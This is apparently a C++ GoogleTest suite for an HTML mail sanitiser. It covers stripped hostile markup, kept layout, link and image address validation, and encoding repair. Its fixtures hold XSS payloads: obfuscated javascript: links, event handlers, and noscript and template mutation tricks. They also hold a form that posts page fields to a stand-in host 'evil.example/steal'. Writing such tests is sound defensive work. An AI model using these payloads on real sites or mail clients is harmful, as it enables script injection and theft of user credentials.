// The sanitiser of HTML mail: what hostile mail tries must not come out, what a plain
// newsletter uses must, and whatever comes out parses again into allowed elements alone.
#include "web/html_sanitiser.h"

#include <gtest/gtest.h>
#include <gumbo.h>

#include <optional>
#include <string>
#include <utility>
#include <vector>

#include "core/ascii_case.h"
#include "support/html_allow_check.h"
#include "web/html_allow_list.h"
#include "web/mail_text_encoding.h"

using testing_support::allow_list_faults;

namespace {

// Runs mail fixtures through sanitise_html and pins the result in two ways: substrings that must
// be missing, or the exact output. Both tables also hand the output to allow_list_faults, so a
// leak that no row names can still fail. form_actions parses a whole page with Gumbo to see which
// forms result around a mail. The last tests call the helpers below the sanitiser directly. No
// state passes from one test to another.
std::string lower(std::string_view text) {
    std::string out;
    for (char c : text) out += ascii_lower(c);
    return out;
}

// The strings in absent have to be lower case: the test lowers the output but not them, so a
// capital letter here would match nothing and the check would pass unnoticed.
struct HostileCase {
    const char* what;
    std::string mail;
    std::vector<std::string> absent;  // compared in lower case
};

TEST(HtmlSanitiser, HostileMarkupDoesNotComeOut) {
    // Some strings are broader than the attack because the row leaves no use for them: the eight
    // links of the scheme row are all to be refused, so plain "href" is listed.
    const std::vector<HostileCase> cases = {
        {"unclosed form with the page's field names",
         "<form action=\"http://evil.example/\" method=post>Confirm:"
         "<input type=hidden name=zenmar_user value=x><button>Go</button><select><option>a"
         "</select><textarea>t</textarea>",
         {"<form", "<input", "<button", "<select", "<option", "<textarea", "zenmar_user"}},
        {"refresh, base and style sheet in the head",
         "<html><head><meta http-equiv=refresh content=\"0;url=http://evil.example/\">"
         "<base href=\"http://evil.example/\"><link rel=stylesheet href=\"http://evil.example/s\">"
         "<style>body{background:url(http://evil.example/t)}</style><title>T</title></head>"
         "<body>x</body></html>",
         {"<meta", "<base", "<link", "<style", "url(", "evil", "<title"}},
        {"scripts and event handlers",
         "<script>alert(1)</script><p onclick=\"alert(1)\" onmouseover=x>p</p>"
         "<img src=x onerror=alert(1)><body onload=alert(1)>",
         {"<script", "alert", "onclick", "onmouseover", "onerror", "onload"}},
        {"link schemes hidden by case, blanks, controls and references",
         "<a href=\"javascript:alert(1)\">1</a><a href=\" JaVaScRiPt:alert(2)\">2</a>"
         "<a href=\"java&#x09;script:alert(3)\">3</a><a href=\"&#106;avascript:alert(4)\">4</a>"
         "<a href=\"\x01javascript:alert(5)\">5</a><a href=\"vbscript:msgbox\">6</a>"
         "<a href=\"data:text/html,<script>\">7</a><a href=\"/cgi-bin/zenmar.exe?-cgi\">8</a>",
         {"javascript", "vbscript", "data:", "href", "zenmar.exe"}},
        {"frames, plugins and foreign content",
         "<iframe src=\"http://evil.example/\"></iframe><frameset><frame src=x></frameset>"
         "<object data=x><param name=a value=b></object><embed src=x><applet code=x></applet>"
         "<svg><script>alert(1)</script><a xlink:href=\"javascript:1\">s</a></svg>"
         "<math><mtext><img src=x onerror=alert(1)></mtext></math>",
         {"<iframe", "<frame", "<object", "<param", "<embed", "<applet", "<svg", "<math",
          "alert", "javascript"}},
        {"remote pictures and backgrounds (read tracking)",
         "<img src=\"http://track.example/p.gif?u=ann\"><img src=\"//track.example/q\">"
         "<table background=\"http://track.example/b\"><tr><td>x</td></tr></table>"
         "<p style=\"background:url(http://track.example/s)\">y</p>",
         {"track.example", "<img", "background", "style"}},
        {"text that a browser reads as markup where the parser did not",
         "<noscript><p title=\"</noscript><img src=x onerror=alert(1)>\"></noscript>"
         "<template><img src=x onerror=alert(2)></template>"
         "<!-- --><script>alert(3)</script> --><xmp><script>alert(4)</script></xmp>",
         {"<noscript", "<template", "<img", "<script", "<!--", "<xmp"}},
        {"names that could clash with the page's fields and anchors",
         "<p id=zenmar_pass name=zenmar_pass class=c>x</p><a name=top>t</a>",
         {"id=", "name=", "class="}},
    };
    for (const HostileCase& c : cases) {
        const std::string out = sanitise_html(c.mail);
        for (const std::string& absent : c.absent)
            EXPECT_EQ(lower(out).find(absent), std::string::npos)
                << c.what << ": \"" << absent << "\" in " << out;
        EXPECT_EQ(allow_list_faults(out), std::vector<std::string>{}) << c.what << ": " << out;
    }
}

struct KeptCase {
    std::string mail;
    std::string expected;
};

TEST(HtmlSanitiser, TextAndLayoutComeOutRewritten) {
    // The output is written anew from the parsed tree. So the table gains the tbody that the
    // parser inserts, and values gain quotes. The pre row has two line ends in and two out: a
    // parser drops the one right after the pre tag, so the writer has to put one back. A dropped
    // form leaves its text, here with the blanks from both sides of the removed input.
    const std::vector<KeptCase> cases = {
        {"<p>Hi &amp; bye</p>", "<p>Hi &amp; bye</p>"},
        {"<B>bold</B> <i>it</i><br>", "<b>bold</b> <i>it</i><br>"},
        {"&lt;script&gt; a\"b", "&lt;script&gt; a&quot;b"},
        {"<table border=1 cellpadding=\"2\"><tr><td colspan=2 id=c>x</td></tr></table>",
         "<table border=\"1\" cellpadding=\"2\"><tbody><tr><td colspan=\"2\">x</td></tr></tbody>"
         "</table>"},
        {"<font face=Arial color=red size=2 style=\"color:blue\">f</font>",
         "<font face=\"Arial\" color=\"red\" size=\"2\">f</font>"},
        {"<p title='a\"b<c'>t</p>", "<p title=\"a&quot;b&lt;c\">t</p>"},
        {"<a href=\"https://example.com/?a=1&amp;b=2\" onclick=x title=t>l</a>",
         "<a title=\"t\" href=\"https://example.com/?a=1&amp;b=2\" rel=\"noopener noreferrer\" "
         "target=\"_blank\">l</a>"},
        {"<a href=\" MAILTO:bob@example.com\n\">m</a>",
         "<a href=\"MAILTO:bob@example.com\" rel=\"noopener noreferrer\" target=\"_blank\">m</a>"},
        {"<a href=\"#top\">rel</a>", "<a>rel</a>"},
        {"<html><head><title>T</title></head><body bgcolor=red><p>x</body></html>", "<p>x</p>"},
        {"<form action=x>Name: <input name=q> <b>ok</b></form>", "Name:  <b>ok</b>"},
        {"<custom-box><blink>x</blink></custom-box><center>c</center>", "x<center>c</center>"},
        {"<pre>\n\nx</pre>", "<pre>\n\nx</pre>"},
        {"<img src=\"http://t.example/p.gif\" alt=\"Logo\">", "[image blocked: Logo]"},
        {"<img src=\"HTTPS://t.example/p.gif\">", "[image blocked]"},
        {"<img src=\"data:image/png;base64,iVBO\" alt=a width=3 onload=x>",
         "<img src=\"data:image/png;base64,iVBO\" alt=\"a\" width=\"3\">"},
        {"<img src=\"cid:part1@x\" alt=\"Chart\">", "Chart"},
        {"<img src=\"data:image/svg+xml,<svg/>\" alt=s>", "s"},
        {"caf&eacute; &copy; \xe2\x82\xac", "caf&#233; &#169; &#8364;"},
        {"caf\xe9 \x93q\x94", "caf&#233; &#8220;q&#8221;"},
    };
    for (const KeptCase& c : cases) {
        const std::string out = sanitise_html(c.mail);
        EXPECT_EQ(out, c.expected) << c.mail;
        EXPECT_EQ(allow_list_faults(out), std::vector<std::string>{}) << c.mail;
    }
}

// The forms of the page that follow a mail in the same document: every one is the page's own,
// whatever the mail left open.
std::vector<std::string> form_actions(const std::string& page) {
    // Gumbo's tree points back into the text it parsed, so page has to outlive output. Parsing
    // stops at the first zero byte.
    GumboOutput* output = gumbo_parse(page.c_str());
    std::vector<std::string> actions;
    // An explicit stack instead of recursion keeps deep pages off the call stack. Later siblings
    // are visited first, so two forms side by side would be returned in reverse order.
    std::vector<const GumboNode*> pending{output->root};
    while (!pending.empty()) {
        const GumboNode* node = pending.back();
        pending.pop_back();
        // v is a union whose element member holds for element nodes alone, so text and comments
        // are passed over before the tag is read.
        if (node->type != GUMBO_NODE_ELEMENT) continue;
        if (node->v.element.tag == GUMBO_TAG_FORM) {
            const GumboAttribute* action = gumbo_get_attribute(&node->v.element.attributes, "action");
            actions.push_back(action ? action->value : "");
        }
        for (unsigned int i = 0; i < node->v.element.children.length; ++i)
            pending.push_back(static_cast<const GumboNode*>(node->v.element.children.data[i]));
    }
    // Freed with the default options, the ones gumbo_parse uses. The actions are copies and
    // outlast the tree.
    gumbo_destroy_output(&kGumboDefaultOptions, output);
    return actions;
}

TEST(HtmlSanitiser, AnUnclosedMailFormLeavesThePageFormsAlone) {
    const std::string mail =
        "<p>Please confirm<form action=\"http://evil.example/steal\" method=post><p>Go";
    // The mail sits in one table cell, the page's form in a later table. Closing the cell does not
    // end an open form for the parser: it remembers the form until a form end tag and ignores form
    // start tags meanwhile.
    const auto page = [](const std::string& mail_html) {
        return "<table><tr><td>" + mail_html + "</td></tr></table>"
               "<table><tr><td><form method=post action=\"/cgi-bin/zenmar.exe\">"
               "<input type=hidden name=zenmar_user value=\"ann\"></form></td></tr></table>";
    };
    // Written as it is, the mail's form takes the page's field (the page's form tag is ignored).
    EXPECT_EQ(form_actions(page(mail)), std::vector<std::string>{"http://evil.example/steal"});
    EXPECT_EQ(form_actions(page(sanitise_html(mail))),
              std::vector<std::string>{"/cgi-bin/zenmar.exe"});
}

TEST(HtmlSanitiser, DeepNestingIsWalkedAndTooManyTagsShowTheSource) {
    // Exactly kMaxSanitisedTags start tags, none closed, are still rewritten. The output is nested
    // as deep as the limit, and the writer supplies the end tags that the mail lacks.
    std::string deep;
    for (std::size_t i = 0; i < kMaxSanitisedTags; ++i) deep += "<span>";
    std::string expected;
    for (std::size_t i = 0; i < kMaxSanitisedTags; ++i) expected += "<span>";
    for (std::size_t i = 0; i < kMaxSanitisedTags; ++i) expected += "</span>";
    EXPECT_EQ(sanitise_html(deep), expected);

    const std::string too_many = deep + "<b onclick=x>";
    const std::string out = sanitise_html(too_many);
    // The 17 characters are the 5 of the pre tag and the 12 of the escaped span tag.
    EXPECT_EQ(out.substr(0, 17), "<pre>&lt;span&gt;");
    EXPECT_EQ(out.find("<span"), std::string::npos);
    // The end of the mail has to be there too: the source is not cut at the limit, and the extra
    // tag shows as text.
    EXPECT_TRUE(out.ends_with("&lt;b onclick=x&gt;</pre>")) << out.substr(out.size() - 40);
}

struct AddressCase {
    std::string address;
    std::optional<std::string> accepted;
};

TEST(HtmlAllowList, LinkTargetsAreHttpHttpsAndMailtoAsABrowserReadsThem) {
    const std::vector<AddressCase> cases = {
        {"http://example.com/", "http://example.com/"},
        {"\x01 HTTPS://example.com/a b\t", "HTTPS://example.com/a b"},
        {"mail\nto:ann@example.com", "mailto:ann@example.com"},
        {"java\tscript:alert(1)", std::nullopt},
        {"ht tp://example.com/", std::nullopt},
        {"javascript:alert('http://x')", std::nullopt},
        {"//example.com/", std::nullopt},
        {"page.html?x=http://y", std::nullopt},
        {"", std::nullopt},
    };
    for (const AddressCase& c : cases) EXPECT_EQ(link_target(c.address), c.accepted) << c.address;
}

TEST(HtmlAllowList, InlineImagesArePngGifJpegAndWebpDataAddresses) {
    // The type has to end at a semicolon or comma, so "image/pngx," is refused, and so is
    // "image/png" with nothing after it. Empty data passes. Letter case is ignored in matching but
    // kept in the result.
    const std::vector<AddressCase> cases = {
        {"data:image/png;base64,AAAA", "data:image/png;base64,AAAA"},
        {" DATA:IMAGE/GIF,x", "DATA:IMAGE/GIF,x"},
        {"data:image/jpeg;base64,", "data:image/jpeg;base64,"},
        {"data:image/webp,", "data:image/webp,"},
        {"data:image/pngx,AAAA", std::nullopt},
        {"data:image/svg+xml,<svg/>", std::nullopt},
        {"data:text/html,<p>", std::nullopt},
        {"data:image/png", std::nullopt},
        {"http://example.com/a.png", std::nullopt},
        {"cid:part@x", std::nullopt},
    };
    for (const AddressCase& c : cases)
        EXPECT_EQ(inline_image_source(c.address), c.accepted) << c.address;
}

TEST(MailTextEncoding, MalformedUtf8IsReadAsWindows1252) {
    // One bad sequence makes the bytes count as Windows-1252. E2 82 gives 226 and 8218, since 0x82
    // is U+201A there. 0x81 has no character in that set and keeps its number, 129. F0 9F 98 80 is
    // well formed and becomes one reference, 128512.
    const std::vector<std::pair<std::string, std::string>> cases = {
        {"plain", "plain"},
        {"\xc3\xa9\xf0\x9f\x98\x80", "&#233;&#128512;"},    // UTF-8 stays
        {"\xc0\xa9", "&#192;&#169;"},                          // overlong
        {"\xed\xa0\x80", "&#237;&#160;&#8364;"},               // a surrogate
        {"\xf4\x90\x80\x80", "&#244;&#144;&#8364;&#8364;"},    // above U+10FFFF
        {"\xe2\x82", "&#226;&#8218;"},                         // cut short
        {"\x80\x81\x9f\xff", "&#8364;&#129;&#376;&#255;"},
    };
    for (const auto& [text, expected] : cases)
        EXPECT_EQ(with_character_references(as_utf8(text)), expected) << text;
    // Without as_utf8 before it, a byte that is not UTF-8 becomes U+FFFD, the replacement
    // character, and is not read as Windows-1252.
    EXPECT_EQ(with_character_references("a\xff"), "a&#65533;");
}

}  // namespace
